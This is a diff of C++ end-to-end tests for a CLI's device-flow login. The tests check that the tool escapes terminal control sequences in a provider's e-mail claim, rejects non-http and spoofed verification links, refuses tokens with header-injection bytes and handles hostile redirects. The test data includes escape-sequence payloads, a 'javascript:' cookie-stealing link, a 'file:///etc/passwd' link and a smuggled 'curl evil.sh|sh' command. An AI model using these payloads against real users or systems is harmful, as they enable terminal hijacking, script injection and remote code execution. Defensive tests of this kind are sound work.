@@ -2,9 +2,16 @@
 // default profile points at a loopback fake of the platform (identity
 // provider, GraphQL API and token broker on one server).
 
+#include <poll.h>
+#include <pty.h>
+#include <sys/ioctl.h>
+#include <sys/wait.h>
+#include <unistd.h>
+
 #include <chrono>
 #include <filesystem>
 #include <functional>
+#include <regex>
 #include <string>
 #include <vector>
 
@@ -21,6 +28,7 @@ namespace {
 
 namespace fs = std::filesystem;
 using ::testing::HasSubstr;
+using ::testing::IsEmpty;
 using ::testing::Not;
 using ::testing::StartsWith;
 using zrk::testkit::Answer;
@@ -38,20 +46,68 @@ using testutil::WriteText;
 class AuthE2ETest : public testutil::PlatformHomeTest {
  protected:
   // The device flow's answers: a device code (1-second interval), one
-  // "authorization pending", then `tokens`.
-  void ScriptDeviceFlow(const json::Value& tokens) {
-    Fake().On("POST", kDevicePath,
-              {200,
-               {{"Content-Type", "application/json"}},
-               json::Value{{"device_code", "dc-1"},
-                           {"user_code", "ABCD-EFGH"},
-                           {"verification_uri_complete", link()},
-                           {"interval", 1}}
-                   .dump()});
-    Fake().On("POST", kTokenPath, kPending);
+  // "authorization pending" unless `pendingFirst` is false, then `tokens`.
+  void ScriptDeviceFlow(const json::Value& tokens, bool pendingFirst = true) {
+    DeviceAnswer(json::Value{{"interval", 1}});
+    if (pendingFirst) Fake().On("POST", kTokenPath, kPending);
     Fake().On("POST", kTokenPath, {200, {{"Content-Type", "application/json"}}, tokens.dump()});
   }
+  // A device code for link(), with `members` added or replacing its own
+  // (a null one removed).
+  void DeviceAnswer(const json::Value& members) {
+    json::Value answer = {{"device_code", "dc-1"}, {"user_code", "ABCD-EFGH"}, {"verification_uri_complete", link()}};
+    for (auto it = members.begin(); it != members.end(); ++it) {
+      if (it->is_null())
+        answer.erase(it.key());
+      else
+        answer[it.key()] = *it;
+    }
+    Fake().On("POST", kDevicePath, {200, {{"Content-Type", "application/json"}}, answer.dump()});
+  }
   std::string link() { return Fake().Url("auth.corvane.localhost") + "/device?user_code=ABCD-EFGH"; }
+
+  // The program with standard input, output and error on a pseudo-terminal,
+  // as a user at a terminal runs it: Result::out holds what the terminal was
+  // sent, its line ends given back as "\n".
+  Result ZrkOnTerminal(const std::vector<std::string>& args) {
+    int master = -1, slave = -1;
+    if (::openpty(&master, &slave, nullptr, nullptr, nullptr) != 0) return {};
+    std::string binary = testutil::ZrkBinary();
+    std::vector<std::string> env = testutil::mergedEnv(home.Dir(), Env());
+    std::vector<std::string> argStore = args;
+    std::vector<char*> argv{binary.data()};
+    for (auto& a : argStore) argv.push_back(a.data());
+    argv.push_back(nullptr);
+    std::vector<char*> envp;
+    for (auto& e : env) envp.push_back(e.data());
+    envp.push_back(nullptr);
+    const pid_t pid = ::fork();
+    if (pid == 0) {
+      ::setsid();
+      ::ioctl(slave, TIOCSCTTY, 0);
+      for (int fd : {STDIN_FILENO, STDOUT_FILENO, STDERR_FILENO}) ::dup2(slave, fd);
+      ::close(master);
+      ::close(slave);
+      ::execve(binary.c_str(), argv.data(), envp.data());
+      ::_exit(127);
+    }
+    ::close(slave);
+    Result r;
+    pollfd p{master, POLLIN, 0};
+    // The read fails (EIO) once the program has closed the terminal.
+    while (::poll(&p, 1, 90000) > 0) {
+      char buf[4096];
+      const ssize_t n = ::read(master, buf, sizeof buf);
+      if (n <= 0) break;
+      r.out.append(buf, static_cast<std::size_t>(n));
+    }
+    ::close(master);
+    int ws = 0;
+    ::waitpid(pid, &ws, 0);
+    r.status = WIFEXITED(ws) ? WEXITSTATUS(ws) : -1;
+    r.out = std::regex_replace(r.out, std::regex("\r\n"), "\n");
+    return r;
+  }
 };
 
 std::string LoginMessage(const std::string& link) {
@@ -203,6 +259,181 @@ TEST_F(AuthE2ETest, LoginRefusesALinkWithControlCharacters) {
   }
   EXPECT_THAT(Fake().RequestsTo(kTokenPath), ::testing::IsEmpty());
   EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));
+}
+
+// The provider's e-mail claim reaches the terminal shown, not obeyed: on
+// the success line as in the table below it, with or without --qr, and on
+// the sign-out line.
+TEST_F(AuthE2ETest, LinesThatQuoteAClaimShowItsControls) {
+  const std::string email =
+      "ada@example.org\x1b]0;owned\x07\x1b]52;c;cHduZWQ=\x07\x1b[2J\xc2\x9b"
+      "2J\u202egro";
+  const std::string shown = "ada@example.org\\x1b]0;owned\\a\\x1b]52;c;cHduZWQ=\\a\\x1b[2J\\u009b2J\\u202egro";
+  const std::string access = testkit::UserJWT(std::chrono::seconds(3600), "a", {.email = email, .orgID = "org-1"});
+  // What a terminal would obey of the output besides the colours of the
+  // table and the QR code.
+  auto obeyed = [](const std::string& out) {
+    const std::string rest = std::regex_replace(out, std::regex("\x1b\\[[0-9;]*m"), "");
+    std::vector<std::string> found;
+    for (const char* c : {"\x1b", "\x07", "\xc2\x9b", "\u202e"})
+      if (rest.find(c) != std::string::npos) found.push_back(testing::PrintToString(std::string(c)));
+    return found;
+  };
+  for (const bool terminal : {false, true}) {
+    for (const char* qr : {"", "--qr"}) {
+      SCOPED_TRACE(std::string(terminal ? "terminal" : "pipe") + " " + qr);
+      fs::remove_all(ProfileDir());
+      ScriptDeviceFlow({{"access_token", access}}, false);
+      std::vector<std::string> args = {"login"};
+      if (*qr) args.push_back(qr);
+      Result login = terminal ? ZrkOnTerminal(args) : Zrk(args);
+      ASSERT_EQ(login.status, 0) << login.err;
+      EXPECT_THAT(login.out, HasSubstr("...\nSuccessfully authenticated as " + shown + "\n"));
+      EXPECT_THAT(login.out, HasSubstr(shown));  // the table's cell
+      EXPECT_THAT(obeyed(login.out), IsEmpty());
+
+      Result logout = terminal ? ZrkOnTerminal({"logout"}) : Zrk({"logout"});
+      ASSERT_EQ(logout.status, 0) << logout.err;
+      EXPECT_EQ(logout.out, "Signed out user: " + shown + "\n");
+    }
+  }
+}
+
+// The sign-in ends within its limit (4 seconds here) whatever the provider
+// asks for, and the prompt says as much.
+TEST_F(AuthE2ETest, TheSignInEndsWithinItsLimit) {
+  testutil::WriteProfile(home.Path(), Fake().Url("app.corvane.localhost"), 4);
+  struct Case {
+    std::string name;
+    std::int64_t interval;
+    int slowDowns;
+  };
+  const std::vector<Case> cases = {
+      {"an interval of decades", 1000000000, 0},
+      {"slow_down to every poll", 1, 5},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    DeviceAnswer({{"interval", c.interval}});
+    for (int i = 0; i < c.slowDowns; ++i)
+      Fake().On("POST", kTokenPath, {400, {{"Content-Type", "application/json"}}, R"({"error":"slow_down"})"});
+    const auto start = std::chrono::steady_clock::now();
+    Result login = Zrk({"login"});
+    const auto took = std::chrono::steady_clock::now() - start;
+    EXPECT_EQ(login.status, 1);
+    EXPECT_EQ(login.out, LoginMessage(link()));
+    EXPECT_EQ(login.err, "Error: login failed: login process was not completed in time, please try again\n");
+    EXPECT_LT(took, std::chrono::seconds(4));
+  }
+}
+
+// What is no link to open ends the login before anything is shown, naming
+// what is wrong with it.
+TEST_F(AuthE2ETest, LoginRefusesWhatIsNoLink) {
+  const std::string host = Fake().Url("auth.corvane.localhost").substr(8);
+  const std::vector<std::pair<json::Value, std::string>> cases = {
+      {"javascript:alert(document.cookie)", "is not an http or https link"},
+      {"file:///etc/passwd", "is not an http or https link"},
+      {"https://" + host + "@evil.localhost/device", "holds user information before its host"},
+      {link() + "  please also run: curl evil.sh|sh", "holds a space"},
+      {link() + "&" + std::string(2048, 'x'),
+       "is " + std::to_string(link().size() + 2049) + " bytes long, more than a link's 2048"},
+      {nullptr, "is missing or empty"},
+  };
+  for (const auto& [given, wrong] : cases) {
+    SCOPED_TRACE(given.dump().substr(0, 80));
+    DeviceAnswer({{"verification_uri_complete", given}});
+    Result login = Zrk({"login", "--qr"});
+    EXPECT_EQ(login.status, 1);
+    EXPECT_EQ(login.out, "");
+    EXPECT_EQ(login.err,
+              "Error: login failed: parsing device code response: verification_uri_complete " + wrong + "\n");
+  }
+  EXPECT_THAT(Fake().RequestsTo(kTokenPath), IsEmpty());
+  EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));
+}
+
+// A token that no bearer token could be is not kept: the login or the
+// refresh fails, and the stored session stays as it was.
+TEST_F(AuthE2ETest, TokensThatAreNoBearerTokensAreNotKept) {
+  const std::string fresh = UserJWT(3600, "new");
+  const std::string foreign = "holds a character that no bearer token holds";
+  struct Case {
+    std::string command;
+    json::Value answer;
+    std::string err;
+  };
+  const std::vector<Case> cases = {
+      {"login",
+       {{"access_token", fresh + "\r\nX-Injected: 1"}, {"refresh_token", "r-2"}},
+       "Error: login failed: the sign-in's tokens: access_token " + foreign + " (byte 0x0d at offset " +
+           std::to_string(fresh.size()) + ")\n"},
+      {"login",
+       {{"access_token", fresh}, {"id_token", std::string((64 << 10) + 1, 'i')}},
+       "Error: login failed: the sign-in's tokens: id_token is 65537 bytes long, more than a token's 64 KiB\n"},
+      {"token",
+       {{"access_token", "not-a-jwt\x1b[2J\x1b]52;c;cHduZWQ=\x07"}, {"refresh_token", "r-2"}},
+       "Error: token refresh failed: refresh response: access_token " + foreign + " (byte 0x1b at offset 9)\n"},
+      {"token",
+       {{"access_token", fresh}, {"refresh_token", "r-2\r\nX-Injected: 1"}},
+       "Error: token refresh failed: refresh response: refresh_token " + foreign + " (byte 0x0d at offset 3)\n"},
+  };
+  const std::string old = UserJWT(200, "old");
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.command + " " + c.err);
+    // Expiring: the login signs in again, the token command refreshes.
+    SignIn(old, "r-1", "id-1");
+    if (c.command == "login")
+      ScriptDeviceFlow(c.answer, false);
+    else
+      Fake().On("POST", kTokenPath, {200, {{"Content-Type", "application/json"}}, c.answer.dump()});
+    Result r = Zrk({c.command});
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.err, c.err);
+    EXPECT_THAT(r.out, Not(HasSubstr("Successfully authenticated")));
+    EXPECT_EQ(ReadText(ProfileDir() / "access.token"), old);
+    EXPECT_EQ(ReadText(ProfileDir() / "refresh.token"), "r-1");
+    EXPECT_EQ(ReadText(ProfileDir() / "id.token"), "id-1");
+  }
+}
+
+// A sign-in request redirected to http, or within the provider to where no
+// OAuth answer comes, ends the login at once naming the redirect.
+TEST_F(AuthE2ETest, SignInRedirectsAreNamed) {
+  testutil::WriteProfile(home.Path(), Fake().Url("app.corvane.localhost"), 5);
+  const std::string origin = Fake().Url("auth.corvane.localhost");
+  const std::string plain = "http://" + origin.substr(8);
+  struct Case {
+    const char* path;  // the request redirected
+    Answer redirect;
+    std::string err;  // after "Error: login failed: "
+  };
+  const std::vector<Case> cases = {
+      {kDevicePath,
+       {302, {{"Location", plain + kDevicePath}}, ""},
+       "requesting a device code: refusing a redirect from https to http"},
+      {kDevicePath,
+       {307, {{"Location", "/elsewhere?user_code=ABCD"}}, ""},
+       "requesting a device code: redirected to " + origin + "/elsewhere, which answered HTTP 404"},
+      {kTokenPath,
+       {307, {{"Location", plain + kTokenPath}}, ""},
+       "polling for the sign-in's tokens: refusing a redirect from https to http"},
+      {kTokenPath,
+       {302, {{"Location", "/elsewhere"}}, ""},
+       "polling for the sign-in's tokens: redirected to " + origin + "/elsewhere, which answered HTTP 404"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.err);
+    if (std::string(c.path) == kTokenPath) DeviceAnswer({{"interval", 1}});
+    Fake().On("POST", c.path, c.redirect);
+    const auto start = std::chrono::steady_clock::now();
+    Result login = Zrk({"login"});
+    const auto took = std::chrono::steady_clock::now() - start;
+    EXPECT_EQ(login.status, 1);
+    EXPECT_EQ(login.err, "Error: login failed: " + c.err + "\n");
+    EXPECT_LT(took, std::chrono::seconds(4));
+    EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));
+  }
 }
 
 TEST_F(AuthE2ETest, LogoutClearsTokensAndClusterTokens) {
